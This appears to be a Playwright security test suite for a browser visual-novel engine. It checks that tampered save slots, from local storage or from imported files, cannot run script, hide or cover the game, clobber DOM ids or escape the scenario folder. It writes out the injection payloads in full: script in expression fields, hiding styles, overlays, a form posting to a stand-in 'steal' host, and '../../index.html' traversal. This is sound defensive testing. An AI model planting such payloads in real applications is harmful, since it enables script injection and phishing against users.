import { readFileSync } from 'node:fs';
import { expect, test, type Page } from '@playwright/test';
import { kagValue, messageText, screenshots, startGame } from './game';
import { evalKag } from './kag';

// A save is data that anything on the origin, or a file a reader was given, can write. Each kind of
// hostile content is planted into a real save of a choice screen, once in the store (through the
// engine's own writer, so its checks pass) and once in an import file; loading the slot runs none
// of it, leaves the screen visible and taking taps, and the choices work as they did.

const FAST = { chSpeed: '0' };
const QUESTION = '霧の中で道が二つに分かれている。';
const shot = screenshots('stored-payloads-');

type Rec = Record<string, unknown> & {
  stat: Record<string, unknown>;
  layer: { map_layer_fore: Record<string, string>; layer_free: string };
  event_arming: Record<string, { pm: Record<string, string> }>;
};
type MenuInternals = {
  snap: unknown;
  doSave(n: number): void;
  getSaveData(): { kind: string; data: Rec[] };
  write(suffix: string, record: unknown): boolean;
};

/** What each case plants into slot 0, and which of the two links is still to work after the load. */
const CASES: { name: string; links: ('north' | 'south')[] }[] = [
  { name: 'expression marks', links: ['north', 'south'] },
  { name: 'style', links: ['north', 'south'] },
  { name: 'overlay', links: ['north', 'south'] },
  { name: 'clobbering ids', links: ['north', 'south'] },
  { name: 'forms', links: ['north', 'south'] },
  { name: 'path traversal', links: ['south'] },
];

/** Plants the case into slot 0 in the page, through the engine's writer. */
function plant(page: Page, name: string): Promise<void> {
  return evalKag(
    page,
    (kag, name) => {
      // the menu's own writer, private to it, plants what no save would write
      const menu = kag.menu as unknown as MenuInternals;
      const slots = menu.getSaveData();
      const r = slots.data[0];
      const run = 'window.__pwned = (window.__pwned || 0) + 1, document.title = "PWNED"';
      const addTo = (markup: string, extra: string) => markup.replace(/<\/div>$/, extra + '</div>');
      // The engine's own table of click actions; a record of an older version has none to forge.
      const north = () => Object.values(r.event_arming ?? {}).find((e) => e.pm.name === 'to_north') ?? { pm: {} };
      const markPm = (markup: string, change: (pm: Record<string, string>) => void) => {
        const t = document.createElement('template');
        t.innerHTML = markup;
        for (const el of Array.from(t.content.querySelectorAll('.to_north'))) {
          const pm = JSON.parse(el.getAttribute('data-event-pm')!) as Record<string, string>;
          change(pm);
          el.setAttribute('data-event-pm', JSON.stringify(pm));
        }
        return t.innerHTML;
      };
      switch (name) {
        case 'expression marks':
          r.layer.layer_free = addTo(
            markPm(r.layer.layer_free, (pm) => {
              pm.preexp = run;
              pm.exp = run;
            }),
            `<div class="event-setting-element" data-event-tag="glink" data-event-pm='{"preexp":"${run.replace(/"/g, '\\"')}"}'>x</div>`,
          );
          north().pm.preexp = run;
          north().pm.exp = run;
          north().pm.cond = run;
          break;
        case 'style':
          r.layer.map_layer_fore.base = addTo(
            r.layer.map_layer_fore.base,
            '<style>#ombrel_base, body *{visibility:hidden!important}</style><svg><style>body{display:none}</style></svg>',
          );
          break;
        case 'overlay':
          r.layer.map_layer_fore.message0 = addTo(
            r.layer.map_layer_fore.message0,
            '<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:black"></div>' +
              '<div class="overlay" style="position:absolute;left:0px;top:0px;width:800px;height:600px;z-index:2147483647;background:black"></div>',
          );
          break;
        case 'clobbering ids':
          r.layer.map_layer_fore.base = addTo(
            r.layer.map_layer_fore.base,
            '<img id="cordova"><p id="ombrel_key_help">偽の説明</p><img name="querySelector">',
          );
          break;
        case 'forms':
          r.layer.map_layer_fore.base = addTo(
            r.layer.map_layer_fore.base,
            '<form action="https://example.invalid/steal"><input name="q" value="x"><button>送信</button></form>',
          );
          break;
        case 'path traversal':
          north().pm.storage = '../../index.html';
          r.layer.layer_free = markPm(r.layer.layer_free, (pm) => (pm.storage = '../../index.html'));
          break;
      }
      menu.write('_ombrel_data', slots);
    },
    name,
  );
}

async function openLoadScreen(page: Page): Promise<void> {
  await page.locator('.role_load').click();
  await expect(page.locator('.layer_menu .screen_load')).toBeVisible();
}

/** Loads slot 0 the reader's way and checks what the case must show. */
async function loadAndCheck(page: Page, name: string, links: string[]): Promise<void> {
  const title = await page.title();
  await openLoadScreen(page);
  await page.locator('.layer_menu .save_display_area[data-num="0"]').click();
  await expect(page.locator('.layer_menu')).toBeHidden();
  await expect(messageText(page)).toHaveText(QUESTION);
  await expect.poll(() => kagValue(page, 'stat.is_strong_stop')).toBe(true);

  // Nothing ran; nothing stands in for the page's own elements; nothing hides or covers the game.
  const state = await page.evaluate(() => ({
    pwned: window.__pwned,
    cordova: typeof window.cordova,
    keyHelp: Array.from(document.querySelectorAll('#ombrel_key_help')).filter((el) => el.closest('.layer')).length,
    styles: document.querySelectorAll('#ombrel_base style').length,
    forms: document.querySelectorAll('#ombrel_base form, #ombrel_base button').length,
    fixed: Array.from(document.querySelectorAll<HTMLElement>('#ombrel_base *')).filter((el) => getComputedStyle(el).position === 'fixed')
      .length,
    querySelector: typeof document.querySelector,
  }));
  expect(state).toEqual({ pwned: undefined, cordova: 'undefined', keyHelp: 0, styles: 0, forms: 0, fixed: 0, querySelector: 'function' });
  expect(await page.title()).toBe(title);
  await expect(messageText(page)).toBeVisible();
  await shot(page, name.replace(/ /g, '-'));

  // Both links are there; those that work take a tap at their centre and lead on.
  await expect(page.locator('.glink_button')).toHaveCount(2);
  for (const link of ['north', 'south']) {
    const box = (await page.locator('.to_' + link).boundingBox())!;
    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.glink_button')?.className ?? '', {
      x: box.x + box.width / 2,
      y: box.y + box.height / 2,
    });
    expect(hit, link + ' is on top where it is drawn').toContain('to_' + link);
  }
  const target = links[links.length - 1];
  if (!links.includes('north')) {
    // The link whose stored target left the scenario folder is inert: the story stays halted.
    await page.locator('.to_north').click();
    await expect(messageText(page)).toHaveText(QUESTION);
    await expect.poll(() => kagValue(page, 'stat.is_strong_stop')).toBe(true);
  }
  await page.locator('.to_' + target).click();
  await expect(messageText(page)).toHaveText(target === 'north' ? '北の道を選んだ。' : '南の道を選んだ。');
  expect(await page.evaluate(() => window.__pwned)).toBeUndefined();
}

async function exportFile(page: Page): Promise<string> {
  await page.locator('.button_menu').click();
  await page.locator('.layer_menu .menu_save').click();
  const exported = page.waitForEvent('download');
  await page.getByRole('button', { name: 'セーブデータをファイルに書き出す' }).click();
  const file = await (await exported).path();
  await page.locator('.layer_menu .menu_close').click();
  return readFileSync(file, 'utf8');
}

async function importFile(page: Page, text: string): Promise<void> {
  await page.locator('.button_menu').click();
  await page.locator('.layer_menu .menu_save').click();
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'ファイルからセーブデータを読み込む' }).click();
  await (await chooser).setFiles({ name: 'saves.json', mimeType: 'application/json', buffer: Buffer.from(text) });
  const dialog = page.locator('.ombrel_dialog');
  await dialog.locator('.ombrel_dialog_ok').click();
  await expect(dialog.locator('.ombrel_dialog_message')).toHaveText('セーブデータを読み込みました。タイトルに戻ります。');
  await Promise.all([page.waitForEvent('load'), dialog.locator('.ombrel_dialog_ok').click()]);
}

for (const { name, links } of CASES) {
  test(`${name} planted in a save runs nothing and hides nothing, from the store and from an import file`, async ({ page, browser }) => {
    await startGame(page, 'save-choice.ks', { config: FAST });
    await expect(page.locator('.glink_button')).toHaveCount(2);
    await evalKag(page, ({ menu }) => {
      menu.snap = null;
      menu.doSave(0);
    });
    await plant(page, name);
    const text = await exportFile(page);
    await loadAndCheck(page, name, links);

    // Another device that imports the file.
    const other = await browser.newContext();
    const device = await other.newPage();
    await startGame(device, 'save-choice.ks', { config: FAST, keepDialogs: true });
    await expect(device.locator('.glink_button')).toHaveCount(2);
    await importFile(device, text);
    await expect(messageText(device)).toHaveText(QUESTION);
    await loadAndCheck(device, name, links);
    await other.close();
  });
}

test('a slot whose scenario lies outside the scenario folder is refused, and the game goes on', async ({ page }) => {
  await startGame(page, 'save-choice.ks', { config: FAST });
  await expect(page.locator('.glink_button')).toHaveCount(2);
  await evalKag(page, (kag) => {
    const menu = kag.menu as unknown as MenuInternals;
    menu.snap = null;
    menu.doSave(0);
    const slots = menu.getSaveData();
    slots.data[0].stat.current_scenario = '../../index.html';
    menu.write('_ombrel_data', slots);
  });
  await openLoadScreen(page);
  await page.locator('.layer_menu .save_display_area[data-num="0"]').click();
  await expect(page.locator('.ombrel_dialog_message')).toContainText('../../index.html');
  await page.locator('.ombrel_dialog_ok').click();
  await page.locator('.layer_menu .menu_close').click();
  await page.locator('.to_south').click();
  await expect(messageText(page)).toHaveText('南の道を選んだ。');
});
